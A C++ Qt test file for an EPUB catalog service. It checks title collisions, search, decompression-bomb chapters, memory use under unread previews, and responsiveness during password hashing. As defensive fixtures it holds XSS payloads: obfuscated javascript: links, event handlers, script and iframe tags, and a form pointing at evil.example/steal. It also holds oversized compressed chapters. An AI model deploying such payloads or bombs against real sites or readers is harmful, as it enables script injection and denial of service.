// The service's remote EPUB catalog over a folder of generated books: books
// that share a title, searches of several words, books whose text inflates
// far beyond their size, previews of long chapters for clients that never
// read them, and a catalog that keeps answering while password sign-ins
// hash.
#include "backend_test_base.h"
#include "support/database_lock.h"
#include "support/epub_fixture.h"
#include "support/raw_http.h"
#include "support/test_wait.h"

#include "library/remote_epub_presentation.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QNetworkReply>
#include <QTcpSocket>
#include <QUrlQuery>
#include <QXmlStreamReader>

#include <functional>
#include <memory>

namespace {

// One EPUB with a title, an author and chapters given as XHTML bodies; its
// table of contents lists the chapters, or holds the list items `tocItems`.
QByteArray bookBytes(const QString &title, const QString &author, const QList<QByteArray> &bodies,
                     const QString &tocItems = QString())
{
    // A body's place in the list is its number everywhere: body 1 becomes item "c1", file c1.xhtml
    // and the second entry of the spine. The tests that ask for a chapter by its place depend on
    // that.
    QString manifest = QStringLiteral("<item id=\"nav\" href=\"nav.xhtml\" "
                                      "media-type=\"application/xhtml+xml\" properties=\"nav\"/>");
    QString spine;
    QString toc;
    for (qsizetype i = 0; i < bodies.size(); ++i) {
        manifest += QStringLiteral("<item id=\"c%1\" href=\"c%1.xhtml\" "
                                   "media-type=\"application/xhtml+xml\"/>")
                        .arg(i);
        spine += QStringLiteral("<itemref idref=\"c%1\"/>").arg(i);
        // File names count from 0 and titles from 1: the second body of "Three Parts" is c1.xhtml,
        // listed as "Part 2 of Three Parts". The tests compare these titles with the ones the
        // service gives its chapters.
        toc += QStringLiteral("<li><a href=\"c%1.xhtml\">Part %2 of %3</a></li>")
                   .arg(i)
                   .arg(i + 1)
                   .arg(title.toHtmlEscaped());
    }
    // Title and author are escaped because they become XML text. An empty author still writes a
    // creator element, with nothing in it.
    const QString metadata = QStringLiteral("<dc:title>%1</dc:title><dc:creator>%2</dc:creator>"
                                            "<dc:language>en</dc:language>")
                                 .arg(title.toHtmlEscaped(), author.toHtmlEscaped());
    EpubFixture epub = EpubFixture::package(QStringLiteral("OEBPS/content.opf"),
                                            EpubFixture::opf(metadata, manifest, spine));
    // The test is for null, not for empty: leaving the argument out gives the generated list,
    // while an empty string that is not null would give a table of contents without entries.
    epub.add(
        QStringLiteral("OEBPS/nav.xhtml"),
        EpubFixture::xhtml(QStringLiteral("<nav epub:type=\"toc\"><ol>%1</ol></nav>")
                               .arg(tocItems.isNull() ? toc : tocItems)));
    for (qsizetype i = 0; i < bodies.size(); ++i) {
        // Bodies go in unescaped, so the markup, entities and comments of a caller stand in the
        // chapter exactly as given.
        const QByteArray document = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
                                    "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head/><body>"
            + bodies.at(i) + "</body></html>\n";
        epub.add(QStringLiteral("OEBPS/c%1.xhtml").arg(i), document);
    }
    return epub.toBytes();
}

// A picture book: its spine holds `pages` pictures (JPEG bytes, no text in
// any encoding) and no chapter document.
QByteArray pictureBookBytes(const QString &title, int pages)
{
    QList<EpubFixture::Picture> pictures;
    for (int i = 0; i < pages; ++i) {
        // The header holds zero bytes, the first after four bytes, so the length is passed along;
        // made from the bare pointer, the array would stop there. The 1 taken off is the
        // terminator the compiler adds.
        static constexpr char kStart[] = "\xFF\xD8\xFF\xE0\x00\x10JFIF\x00\x01\x01\x00\x00\x01";
        QByteArray jpeg(kStart, sizeof kStart - 1);
        // The filler differs from page to page, 0xC3 for the first and 0xC4 for the second, so no
        // two pictures are equal. A run of such bytes is not valid UTF-8 either: decoded as text
        // it would give replacement characters, which the picture book test looks for.
        jpeg += QByteArray(64, char(0xC3 + i));
        jpeg += "\xFF\xD9";
        pictures.append(
            {QStringLiteral("images/p%1.jpg").arg(i), QStringLiteral("image/jpeg"), jpeg});
    }
    return EpubFixture::pictureBook(title, pictures, false).toBytes();
}

// Running text long enough to be previewed, with a marker naming the book.
QByteArray prose(const QString &marker)
{
    // The marker opens the chapter because a preview is taken from its start; placed at the end of
    // a longer text it could be cut off. It is not escaped, so it must be free of markup.
    QByteArray text = "<p>" + marker.toUtf8() + ".</p>";
    for (int i = 0; i < 20; ++i)
        text += "<p>The sea was calm and the ship sailed on through the long night.</p>";
    return text;
}

// A chapter that tries to run code or reach a server in whatever client
// shows its preview, between words that belong in it. Every payload says
// "alert".
QByteArray hostileBody()
{
    // The script addresses are spelled in mixed case, after a space, with a tab or a newline
    // written as a character reference, and with a named colon, so a plain comparison with
    // "javascript:" would miss them. The numbers tell which payload got through when a failure
    // prints the preview. The words of the links are repeated in previewsCarryNothingActive and
    // must change together with it.
    return "<p class=\"first\" onclick=\"alert(1)\" style=\"position:fixed\">"
           "Plain words stay.</p>\n"
           "<p onmouseover=\"alert(2)\">Links: "
           "<a href=\"JaVaScRiPt:alert(3)\">case</a>, "
           "<a href=\" javascript:alert(4)\">space</a>, "
           "<a href=\"java&#x09;script:alert(5)\">tab</a>, "
           "<a href=\"&#x0A;javascript:alert(6)\">newline</a>, "
           "<a href=\"javascript&colon;alert(7)\">named</a>, "
           "<a href=\"vbscript:alert(8)\">vb</a>, "
           "<a href=\"data:text/html,&lt;script&gt;alert(9)&lt;/script&gt;\">data</a>, "
           "<a href=\"c1.xhtml#note\">inside</a>, "
           "<a href=\"https://example.org/about\">web</a>.</p>\n"
           "<p><img src=\"images/cover.png\" alt=\"Cover\" onerror=\"alert(10)\"/>"
           "<img src=\"https://tracker.example/pixel.png\"/>"
           "<img src=\"//tracker.example/p.png\"/></p>\n"
           "<iframe src=\"https://evil.example/\">Words of the frame alert(11)</iframe>\n"
           "<frameset><frame src=\"https://evil.example/alert(12)\"/></frameset>\n"
           "<form action=\"https://evil.example/steal\">Password, alert(13): "
           "<input name=\"pw\" value=\"alert(14)\"/>"
           "<button onclick=\"alert(15)\">Send</button>"
           "<textarea>alert(16)</textarea></form>\n"
           "<object data=\"applet.swf\">Object alert(17)</object>"
           "<embed src=\"alert(18).swf\"/>\n"
           "<script>alert(19)</script>"
           "<svg xmlns=\"http://www.w3.org/2000/svg\" onload=\"alert(20)\">"
           "<text>drawn</text></svg>\n"
           "<p><font color=\"red\">Red words</font> and "
           "<em onclick=\"alert(21)\">emphasis</em> stay.</p>\n"
           "<p>After the frames.</p>";
}

bool writeFile(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    // False when the file cannot be opened or takes fewer bytes than given, so that the caller's
    // check stops the setup at that book.
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

// Running text of about `bytes` characters in paragraphs, after a first
// paragraph that names it.
QByteArray longProse(const QByteArray &marker, qint64 bytes)
{
    // The inline element is there on purpose: previewIsTheStartOfTheChapter checks that it
    // survives the shortening.
    const QByteArray paragraph
        = "<p>The river ran on past the mill, and the <em>miller</em> watched it go.</p>\n";
    QByteArray text = "<p>" + marker + "</p>\n";
    // The loop may pass the wanted size by less than one paragraph, so this reserve is enough to
    // fill many megabytes without moving the text again.
    text.reserve(bytes + paragraph.size());
    // Whole paragraphs are added, never a part of one, which keeps the chapter well formed
    // whatever size is asked for.
    while (text.size() < bytes)
        text += paragraph;
    return text;
}

// A chapter of `bytes` characters, nearly all a comment of spaces: it
// deflates to almost nothing, inflates to its full size, and costs little
// to parse once inflated.
QByteArray hugeBody(qint64 bytes)
{
    QByteArray body = "<p>Padding.</p><!--";
    // Spaces are allowed in an XML comment without limit, while two hyphens in a row would end it
    // early or break the document.
    body += QByteArray(bytes, ' ');
    body += "-->";
    return body;
}

// The status stays 0 when no HTTP answer came, so comparing it with 200 or 404 fails then as well.
struct Get
{
    int status = 0;
    QByteArray body;
};

// Sends one request and runs the event loop until the reply has finished, two minutes at most. The
// caller gets the status and body as plain values and has no reply to free. `base` carries no
// trailing slash, since each path begins with one.
Get get(QNetworkAccessManager &network, const QString &base, const QString &path,
        const QList<std::pair<QString, QString>> &parameters = {})
{
    QUrl url(base + path);
    QUrlQuery query;
    // Values are percent-encoded beforehand because QUrlQuery leaves a plus sign as it is, and the
    // service reads that as a space. The id "+1" therefore travels as "%2B1", and the semicolon in
    // the title of "Moby-Dick" is encoded too.
    for (const auto &[key, value] : parameters)
        query.addQueryItem(key, QString::fromUtf8(QUrl::toPercentEncoding(value)));
    url.setQuery(query);
    QNetworkReply *reply = network.get(QNetworkRequest(url));
    // The spy is set up before the check. The reply finishes from the event loop, which does not
    // run between these lines, so the signal cannot slip past.
    QSignalSpy finished(reply, &QNetworkReply::finished);
    if (!reply->isFinished())
        finished.wait(120000);
    Get result;
    result.status = reply->attribute(QNetworkRequest::HttpStatusCodeAttribute).toInt();
    result.body = reply->readAll();
    reply->deleteLater();
    return result;
}

// Asks for 100 books a page, more than the 17 files in the folder, so that one reply can hold the
// whole catalog and the tests need not turn pages.
QJsonArray listedItems(QNetworkAccessManager &network, const QString &base,
                       const QString &search = {})
{
    QList<std::pair<QString, QString>> parameters {
        {QStringLiteral("page_size"), QStringLiteral("100")}};
    // A null search, the default, leaves "q" out altogether; an empty one that is not null would
    // be sent as an empty query.
    if (!search.isNull())
        parameters.append({QStringLiteral("q"), search});
    const Get reply = get(network, base, QStringLiteral("/api/books"), parameters);
    // Where the reply is no JSON object or has no "items", each step falls back to an empty value
    // and the result is an empty array.
    return QJsonDocument::fromJson(reply.body).object().value(QStringLiteral("items")).toArray();
}

// Sorted, so that comparisons do not depend on the order the service lists books in. Titles that
// occur twice stay twice.
QStringList titlesOf(const QJsonArray &items)
{
    QStringList titles;
    for (const QJsonValue &item : items)
        titles << item.toObject().value(QStringLiteral("title")).toString();
    titles.sort();
    return titles;
}

} // namespace

// The folder and the service are made once, in initTestCase, and the tests only read from them, so
// they may run in any order. The one exception, catalogAnswersWhileSignInsHash, starts a service
// of its own over the same folder because it needs other settings and an account.
class TestBackendCatalog : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void booksThatShareATitleAreEachReachable();
    void searchMatchesEveryWord_data();
    void searchMatchesEveryWord();
    void booksThatInflateBeyondTheCapsAreLeftOut();
    void catalogAnswersWhileSignInsHash();
    void aListedTitleFindsItsBook();
    void previewIsTheStartOfTheChapter();
    void previewsHeldForClientsThatNeverReadCostLittle();
    void previewsCarryNothingActive();
    void chaptersAreNamedByTheirPlace_data();
    void chaptersAreNamedByTheirPlace();
    void tableOfContentsKeepsOnlyThePreviewsLinks();
    void pictureBookIsPreviewedAsPictures_data();
    void pictureBookIsPreviewedAsPictures();

private:
    // Declared before the service, and so destroyed after it: the folder is still there for as
    // long as the service object lives.
    QTemporaryDir m_folder;
    std::unique_ptr<BackendProcess> m_service;
    // Scheme, host and port without a path: the catalog's addresses begin at the root, under /api
    // and /ebook, unlike the account requests, which go below the service's baseUrl().
    QString m_base;
    QNetworkAccessManager m_network;
};

void TestBackendCatalog::initTestCase()
{
    QVERIFY(m_folder.isValid());
    // The titles are chosen to collide. Two of the books called "Poems" share their author too, so
    // the author's name cannot tell them apart, and "Poems (2)" is a real title of the very form
    // that numbering a duplicate would produce. The markers are what later proves which book was
    // served.
    const struct
    {
        const char *file, *title, *author, *marker;
    } books[] = {
        {"poems-ann.epub", "Poems", "Ann Lee", "First poems"},
        {"poems-bo.epub", "Poems", "Bo Chen", "Second poems"},
        {"poems-ann-again.epub", "Poems", "Ann Lee", "Third poems"},
        {"poems-2.epub", "Poems (2)", "Cy Dunn", "A book titled with a number"},
        {"moby.epub", "Moby-Dick; or, The Whale", "Herman Melville", "Call me Ishmael"},
        {"tracy.epub", "Dick Tracy Returns", "Chester Gould", "Detective"},
        {"rider.epub", "The Whale Rider", "Witi Ihimaera", "Paikea"},
        // Without an author: told apart by numbers.
        {"notes-a.epub", "Notes", "", "First notes"},
        {"notes-b.epub", "Notes", "", "Second notes"},
        {"notes-c.epub", "Notes", "", "Third notes"},
    };
    for (const auto &book : books)
        QVERIFY(writeFile(m_folder.filePath(QLatin1String(book.file)),
                          bookBytes(QLatin1String(book.title), QLatin1String(book.author),
                                    {prose(QLatin1String(book.marker))})));
    // One chapter past the per-chapter cap, and a book whose chapters are
    // each below it but together past the per-book cap.
    QVERIFY(writeFile(m_folder.filePath(QStringLiteral("bomb.epub")),
                      bookBytes(QStringLiteral("Bomb"), QStringLiteral("X"),
                                {prose(QStringLiteral("Bomb")), hugeBody(20 * 1024 * 1024)})));
    // Five chapters of 14 MiB make 70 MiB in all, while each one stays well below the 20 MiB
    // chapter of the book before.
    QList<QByteArray> heavy;
    for (int i = 0; i < 5; ++i)
        heavy << hugeBody(14 * 1024 * 1024);
    QVERIFY(writeFile(m_folder.filePath(QStringLiteral("heavy.epub")),
                      bookBytes(QStringLiteral("Heavy"), QStringLiteral("Y"), heavy)));
    // A chapter of 12 MiB of text, below the per-chapter cap.
    QVERIFY(writeFile(m_folder.filePath(QStringLiteral("long.epub")),
                      bookBytes(QStringLiteral("Long River"), QStringLiteral("Z"),
                                {longProse("The long chapter begins.", 12 * 1024 * 1024)})));
    QVERIFY(writeFile(m_folder.filePath(QStringLiteral("hostile.epub")),
                      bookBytes(QStringLiteral("Hostile Chapter"), QStringLiteral("Eve Mallory"),
                                {hostileBody()})));
    // Three chapters are the fewest that have a first, a middle and a last one, as the checks of
    // "prev_id" and "next_id" need.
    QVERIFY(writeFile(m_folder.filePath(QStringLiteral("three.epub")),
                      bookBytes(QStringLiteral("Three Parts"), QStringLiteral("Ida Moss"),
                                {prose(QStringLiteral("Part one opens")),
                                 prose(QStringLiteral("Part two opens")),
                                 prose(QStringLiteral("Part three opens"))})));
    // A table of contents whose targets try to run code in a client, in
    // every spelling the preview's links are checked for.
    QVERIFY(writeFile(
        m_folder.filePath(QStringLiteral("hostile-contents.epub")),
        bookBytes(QStringLiteral("Hostile Contents"), QStringLiteral("Eve Mallory"),
                  {prose(QStringLiteral("Contents"))},
                  QStringLiteral("<li><a href=\"c0.xhtml\">Start</a></li>"
                                 "<li><a href=\"javascript:alert(1)\">Script</a></li>"
                                 "<li><a href=\"JaVaScRiPt:alert(2)\">Case</a></li>"
                                 "<li><a href=\"java&#x09;script:alert(3)\">Tab</a></li>"
                                 "<li><a href=\" javascript:alert(4)\">Space</a></li>"
                                 "<li><a href=\"vbscript:alert(5)\">Basic</a></li>"
                                 "<li><a href=\"data:text/html,alert(6)\">Data</a>"
                                 "<ol><li><a href=\"c0.xhtml#note\">Note</a></li></ol></li>"))));

    QVERIFY(writeFile(m_folder.filePath(QStringLiteral("harbour-pictures.epub")),
                      pictureBookBytes(QStringLiteral("Harbour Pictures"), 3)));

    m_service = std::make_unique<BackendProcess>(QStringLiteral("sqlite"));
    // Memory freed is given back at once: the process's size is what it
    // holds, not what the address checker keeps aside.
    const QString asan = qEnvironmentVariable("ASAN_OPTIONS");
    // Added behind the options already set, with a colon only if there are any: "a=1" becomes
    // "a=1:quarantine_size_mb=0". It has to come before start(), as a process receives its
    // environment when it is launched.
    m_service->setEnvironmentValue(QStringLiteral("ASAN_OPTIONS"),
                                   asan + (asan.isEmpty() ? "" : ":") + "quarantine_size_mb=0");
    // Started last, once every book lies complete in the folder it is pointed at.
    QVERIFY2(m_service->start({}, {QStringLiteral("--catalog"), m_folder.path()}),
             qPrintable(m_service->lastError()));
    m_base = QStringLiteral("http://127.0.0.1:%1").arg(m_service->port());
}

void TestBackendCatalog::booksThatShareATitleAreEachReachable()
{
    // The program names a book by the title it was listed with: every
    // title in the listing names one book, and that book.
    const QJsonArray items = listedItems(m_network, m_base);
    QStringList titles;
    for (const QJsonValue &item : items)
        titles << item.toObject().value(QStringLiteral("title")).toString();
    // A set drops duplicates, so equal sizes mean that no title is listed twice.
    QCOMPARE(QSet<QString>(titles.cbegin(), titles.cend()).size(), titles.size());
    // The first of the shared title keeps it; a title that was unique stays.
    QVERIFY(titles.contains(QStringLiteral("Poems")));
    QVERIFY(titles.contains(QStringLiteral("Poems (2)")));
    // Bo Chen's copy is told apart by its author. The name that the second copy by Ann Lee
    // receives is not fixed here; the uniqueness above and the markers below cover it.
    QVERIFY(titles.contains(QStringLiteral("Poems (Bo Chen)")));

    // Keyed by file name, the one thing on a card that ties it to a known file whatever title it
    // was given.
    const QMap<QString, QString> markers {
        {QStringLiteral("poems-ann.epub"), QStringLiteral("First poems")},
        {QStringLiteral("poems-bo.epub"), QStringLiteral("Second poems")},
        {QStringLiteral("poems-ann-again.epub"), QStringLiteral("Third poems")},
        {QStringLiteral("poems-2.epub"), QStringLiteral("A book titled with a number")}};
    int checked = 0;
    for (const QJsonValue &value : items) {
        const QJsonObject card = value.toObject();
        const QString file = card.value(QStringLiteral("filename")).toString();
        if (!markers.contains(file))
            continue;
        ++checked;
        // The title as listed, not the one inside the file, is the key for all three requests
        // below: chapter, contents and download.
        const QString key = card.value(QStringLiteral("title")).toString();
        const Get chapter = get(m_network, m_base, QStringLiteral("/api/book/chapter"),
                                {{QStringLiteral("b"), key}});
        QCOMPARE(chapter.status, 200);
        QVERIFY2(QJsonDocument::fromJson(chapter.body)
                     .object()
                     .value(QStringLiteral("html"))
                     .toString()
                     .contains(markers.value(file)),
                 qPrintable(key));
        const Get toc
            = get(m_network, m_base, QStringLiteral("/api/book/toc"), {{QStringLiteral("b"), key}});
        QCOMPARE(toc.status, 200);
        QVERIFY(QJsonDocument::fromJson(toc.body).isArray());
        const Get download = get(m_network, m_base, QStringLiteral("/ebook/download/epub"),
                                 {{QStringLiteral("b"), key}});
        QCOMPARE(download.status, 200);
        QFile original(m_folder.filePath(file));
        QVERIFY(original.open(QIODevice::ReadOnly));
        // Compared byte for byte with the file on disk, so a title that led to another copy would
        // be noticed. The comparison stands inside QVERIFY2 so that a failure prints the title and
        // not the book.
        QVERIFY2(download.body == original.readAll(), qPrintable(key));
    }
    // Without this count the loop would also pass if the listing held none of the four files.
    QCOMPARE(checked, markers.size());
}

void TestBackendCatalog::searchMatchesEveryWord_data()
{
    QTest::addColumn<QString>("search");
    QTest::addColumn<QStringList>("titles");
    const QString moby = QStringLiteral("Moby-Dick; or, The Whale");
    // The hyphen in the title separates two words for the search, so a reader need not type it.
    QTest::newRow("two words") << QStringLiteral("moby dick") << QStringList {moby};
    QTest::newRow("any order, any case") << QStringLiteral("DICK Moby") << QStringList {moby};
    QTest::newRow("as written") << QStringLiteral("moby-dick") << QStringList {moby};
    // One word is found in the title and the other in the author's name: the words of a search
    // need not meet in one field.
    QTest::newRow("title and author") << QStringLiteral("whale melville") << QStringList {moby};
    // Commas, exclamation marks and extra spaces in the search count for nothing; only the two
    // words do.
    QTest::newRow("punctuation and spaces")
        << QStringLiteral("  whale,  moby!  ") << QStringList {moby};
    QTest::newRow("one word, two books")
        << QStringLiteral("whale") << QStringList {moby, QStringLiteral("The Whale Rider")};
    // "moby" alone would find a book. The empty result shows that one word without a match is
    // enough to rule it out.
    QTest::newRow("a word no book has") << QStringLiteral("moby cat") << QStringList {};
}

void TestBackendCatalog::searchMatchesEveryWord()
{
    QFETCH(QString, search);
    QFETCH(QStringList, titles);
    // Sorted as titlesOf sorts its result, so that rows may name their titles in any order.
    titles.sort();
    QCOMPARE(titlesOf(listedItems(m_network, m_base, search)), titles);
}

void TestBackendCatalog::booksThatInflateBeyondTheCapsAreLeftOut()
{
    const QStringList titles = titlesOf(listedItems(m_network, m_base));
    QVERIFY2(!titles.contains(QStringLiteral("Bomb")), qPrintable(titles.join(QLatin1Char('|'))));
    QVERIFY(!titles.contains(QStringLiteral("Heavy")));
    // An ordinary book is still listed, so the two are missing because they were skipped and not
    // because the catalog came up empty.
    QVERIFY(titles.contains(QStringLiteral("The Whale Rider")));
    const QString log = m_service->log();
    // The log names the file, which is how the owner of a folder learns which book was left out.
    QVERIFY2(log.contains(QLatin1String("catalog: skipped bomb.epub")), qPrintable(log));
    QVERIFY(log.contains(QLatin1String("catalog: skipped heavy.epub")));
    // Leaving a book out of the listing is not enough: asking for it by its title must find
    // nothing as well.
    for (const QString &key : {QStringLiteral("Bomb"), QStringLiteral("Heavy")})
        QCOMPARE(get(m_network, m_base, QStringLiteral("/api/book/chapter"),
                     {{QStringLiteral("b"), key}})
                     .status,
                 404);
}

void TestBackendCatalog::catalogAnswersWhileSignInsHash()
{
    // Two socket threads and one hashing thread: a wave of password
    // sign-ins queues for the hash, and the catalog must answer while
    // they still wait.
    BackendProcess service(QStringLiteral("sqlite"));
    // The limit on password failures is raised to 1000, far above the 40 sign-ins sent for one
    // phone number, so that it plays no part in the result. The catalog is the same folder as in
    // the other tests.
    QVERIFY2(service.start(
                 {{QStringLiteral("threads"), QStringLiteral("2")},
                  {QStringLiteral("hash_threads"), QStringLiteral("1")},
                  {QStringLiteral("password_failures_per_15_minutes"), QStringLiteral("1000")}},
                 {QStringLiteral("--dev"), QStringLiteral("--catalog"), m_folder.path()}),
             qPrintable(service.lastError()));
    QNetworkAccessManager network;
    const QString phone = QStringLiteral("13700000001");
    const QString api = service.baseUrl();
    // Asks for a new code and returns it from the reply. It is called while the next request's
    // fields are being put together, so the code has been issued before the request that uses it
    // leaves. The purpose differs for signing up and for setting a password.
    const auto code = [&](const QString &purpose) {
        return postJson(network, api + QStringLiteral("/auth/send-code"),
                        {{QStringLiteral("phone"), phone}, {QStringLiteral("purpose"), purpose}})
            .json.value(QStringLiteral("debug_code"))
            .toString();
    };
    QCOMPARE(postJson(network, api + QStringLiteral("/auth/signup/phone"),
                      {{QStringLiteral("phone"), phone},
                       {QStringLiteral("code"), code(QStringLiteral("auth"))}})
                 .status,
             200);
    QCOMPARE(postJson(network, api + QStringLiteral("/auth/password/set"),
                      {{QStringLiteral("phone"), phone},
                       {QStringLiteral("code"), code(QStringLiteral("set_password"))},
                       {QStringLiteral("new_password"), QStringLiteral("a long password")}})
                 .status,
             200);

    // Another process holds the database's write lock: the hashing thread
    // waits in its first sign-in and the rest queue behind it for as long as
    // the test looks, however fast the machine hashes.
    DatabaseLock lock(service.databaseTarget(), QStringLiteral("password_requests"));
    // The lock has to be held before the first sign-in leaves. Otherwise some could finish early,
    // and the later check that all 40 still wait would fail.
    QVERIFY(lock.isHeld());
    constexpr int kSignIns = 40;
    const QByteArray signIn
        = RawHttpExchange::post(QStringLiteral("/brindova/api/v1/auth/login/password"),
                                {{QStringLiteral("phone"), phone},
                                 {QStringLiteral("password"), QStringLiteral("a long password")}});
    std::vector<std::unique_ptr<RawHttpExchange>> signIns;
    // Each sign-in has a connection of its own, kept open by its place in the vector until the
    // test ends.
    for (int i = 0; i < kSignIns; ++i)
        signIns.push_back(std::make_unique<RawHttpExchange>(service.port(), signIn));
    // Counted anew at each call from the exchanges themselves, so it can be polled while their
    // answers arrive.
    const auto pending = [&signIns] {
        return int(std::count_if(signIns.cbegin(), signIns.cend(),
                                 [](const auto &exchange) { return !exchange->done(); }));
    };
    // Sent in full, all 40 are ahead of the catalog request. Without this wait the catalog might
    // be answered before the sign-ins had reached the service, and the test would show nothing.
    QTRY_VERIFY(std::all_of(signIns.cbegin(), signIns.cend(),
                            [](const auto &exchange) { return exchange->sent(); }));
    // Sent after them, the catalog request is answered while every sign-in
    // still waits.
    RawHttpExchange catalog(service.port(), RawHttpExchange::get("/api/books?q=whale"));
    QTRY_VERIFY_WITH_TIMEOUT(catalog.done(), 120000);
    QCOMPARE(catalog.status(), 200);
    // The lock is still held here, so a smaller number would mean that a sign-in had ended without
    // waiting for it.
    QCOMPARE(pending(), kSignIns);
    lock.release();
    // One thread hashes 40 passwords one after another, on a machine that may be slow or run under
    // a checker, hence the long limit.
    QTRY_VERIFY_WITH_TIMEOUT(pending() == 0, 300000);
    // The wait must not have cost any sign-in its answer: all of them succeed in the end.
    for (const auto &exchange : signIns)
        QCOMPARE(exchange->status(), 200);
}

void TestBackendCatalog::aListedTitleFindsItsBook()
{
    // The program searches for a suggested title as it was listed, renamed
    // ones ("Notes (3)") included.
    const QJsonArray items = listedItems(m_network, m_base);
    // Three books without an author share the title "Notes", so the numbering has to reach 3.
    QVERIFY(titlesOf(items).contains(QStringLiteral("Notes (3)")));
    for (const QJsonValue &item : items) {
        const QString title = item.toObject().value(QStringLiteral("title")).toString();
        // The 3 of "Notes (3)" is in the listed title but not in the file's own, so the search
        // must look at the title as listed. Others may match too, as "Poems" finds each of its
        // namesakes, hence a check that the title is among the results.
        QVERIFY2(titlesOf(listedItems(m_network, m_base, title)).contains(title),
                 qPrintable(title));
        // Suggestions come as a bare array, and the exact title must stand first in it: for
        // "Poems" several books match, and the one asked for has to lead.
        const Get suggestions = get(m_network, m_base, QStringLiteral("/api/books/suggest"),
                                    {{QStringLiteral("q"), title}});
        QCOMPARE(QJsonDocument::fromJson(suggestions.body)
                     .array()
                     .first()
                     .toObject()
                     .value(QStringLiteral("title"))
                     .toString(),
                 title);
    }
}

void TestBackendCatalog::previewIsTheStartOfTheChapter()
{
    const Get chapter = get(m_network, m_base, QStringLiteral("/api/book/chapter"),
                            {{QStringLiteral("b"), QStringLiteral("Long River")}});
    QCOMPARE(chapter.status, 200);
    // A preview, not the 12 MiB chapter: as much text as the detail page
    // shows, in whole elements.
    QVERIFY2(chapter.body.size() < 64 * 1024, qPrintable(QString::number(chapter.body.size())));
    const QJsonObject json = QJsonDocument::fromJson(chapter.body).object();
    // The name of the chapter comes from the book's table of contents; the chapter itself has no
    // heading.
    QCOMPARE(json.value(QStringLiteral("title")).toString(),
             QStringLiteral("Part 1 of Long River"));
    const QString html = json.value(QStringLiteral("html")).toString();
    QVERIFY2(html.startsWith(QLatin1String("<p>The long chapter begins.</p>")),
             qPrintable(html.left(200)));
    QVERIFY(html.contains(QLatin1String("<em>miller</em>")));
    QVERIFY(html.endsWith(QLatin1String("</p>")));
    // The preview is a row of paragraphs, and an XML document may have only one root, so a body
    // element is put around it for the reader. An element cut in half would then show up as an
    // error.
    QXmlStreamReader markup(QStringLiteral("<body>%1</body>").arg(html));
    // The reader is also at its end once it meets an error, so the loop stops on broken markup
    // too.
    while (!markup.atEnd())
        markup.readNext();
    QVERIFY2(!markup.hasError(), qPrintable(markup.errorString()));
    const QString text = RemoteEpubPresentation::plainTextFromHtml(html);
    // At most 8000 characters and the closing ellipsis checked next make 8001. The lower bound
    // catches a preview cut far too short.
    QVERIFY2(text.size() >= 4000 && text.size() <= 8001, qPrintable(QString::number(text.size())));
    QVERIFY(text.endsWith(QChar(0x2026)));
}

void TestBackendCatalog::previewsHeldForClientsThatNeverReadCostLittle()
{
    // Clients that ask for the long chapter's preview and never read the
    // answer: the service holds each answer until it is read.
    const QByteArray request = RawHttpExchange::get("/api/book/chapter?b=Long+River");
    {
        // One preview is fetched first, so that whatever the service sets up once for its first
        // request is already part of the size measured next. The block closes that connection
        // before the measuring.
        RawHttpExchange warmUp(m_service->port(), request);
        QTRY_VERIFY_WITH_TIMEOUT(warmUp.done(), TestWait::kLimitMs);
        QCOMPARE(warmUp.status(), 200);
    }
    const qint64 before = m_service->residentKiB();
    // A size of zero or less would mean that the process could not be measured, and the growth
    // computed from it would be worthless.
    QVERIFY(before > 0);
    constexpr int kClients = 40;
    std::vector<std::unique_ptr<QTcpSocket>> clients;
    for (int i = 0; i < kClients; ++i) {
        auto socket = std::make_unique<QTcpSocket>();
        // Qt stops reading from the system once its own buffer holds this much, and nobody empties
        // that buffer. The rest of the answer stays in the system's buffers or with the service.
        socket->setReadBufferSize(1024);
        socket->connectToHost(QHostAddress::LocalHost, m_service->port());
        // Written while the connection may still be opening: the socket keeps the request and
        // sends it once connected.
        socket->write(request);
        clients.push_back(std::move(socket));
    }
    // Every answer has begun to arrive.
    QTRY_VERIFY_WITH_TIMEOUT(
        std::all_of(clients.cbegin(), clients.cend(),
                    [](const auto &socket) { return socket->bytesAvailable() > 0; }),
        TestWait::kLimitMs);
    // Another client is served meanwhile.
    RawHttpExchange listing(m_service->port(), RawHttpExchange::get("/api/books?q=river"));
    QTRY_VERIFY_WITH_TIMEOUT(listing.done(), TestWait::kLimitMs);
    QCOMPARE(listing.status(), 200);
    // Measured with all 40 connections still open. Whole chapters would come to 40 times 12 MiB,
    // or 480 MiB, against the 64 MiB allowed below, which leaves about 1.6 MiB for each client.
    const qint64 after = m_service->residentKiB();
    qInfo("resident: %lld KiB before, %lld KiB with %d unread previews", before, after, kClients);
    // Whole chapters would hold over 12 MiB each.
    QVERIFY2(after - before < 64 * 1024,
             qPrintable(QStringLiteral("%1 KiB -> %2 KiB").arg(before).arg(after)));
    // The first 12 bytes are exactly "HTTP/1.1 200". They show that the memory was measured with
    // real previews held and not with 40 refusals.
    for (const auto &socket : clients)
        QVERIFY(socket->peek(12).startsWith("HTTP/1.1 200"));
}

void TestBackendCatalog::previewsCarryNothingActive()
{
    const Get chapter = get(m_network, m_base, QStringLiteral("/api/book/chapter"),
                            {{QStringLiteral("b"), QStringLiteral("Hostile Chapter")}});
    QCOMPARE(chapter.status, 200);
    const QString html
        = QJsonDocument::fromJson(chapter.body).object().value(QStringLiteral("html")).toString();
    // Each payload contains this one word, in an attribute, an address or an element's text, so a
    // single search covers them all, in any case.
    QVERIFY2(!html.contains(QLatin1String("alert"), Qt::CaseInsensitive), qPrintable(html));
    // What remains reads as markup, of harmless elements and attributes.
    static const QStringList kept
        = {QStringLiteral("body"), QStringLiteral("p"), QStringLiteral("a"), QStringLiteral("img"),
           QStringLiteral("em")};
    QStringList names;
    QStringList attributes;
    QStringList links;
    // The body element around the preview is the test's own, which is why "body" is among the
    // names allowed.
    QXmlStreamReader markup(QStringLiteral("<body>%1</body>").arg(html));
    while (!markup.atEnd()) {
        if (markup.readNext() != QXmlStreamReader::StartElement)
            continue;
        names << markup.name().toString();
        for (const QXmlStreamAttribute &attribute : markup.attributes()) {
            attributes << attribute.qualifiedName().toString();
            // Addresses are gathered from links and pictures alike, in the order of the page, for
            // the exact comparison below.
            if (attribute.name() == QLatin1String("href")
                || attribute.name() == QLatin1String("src"))
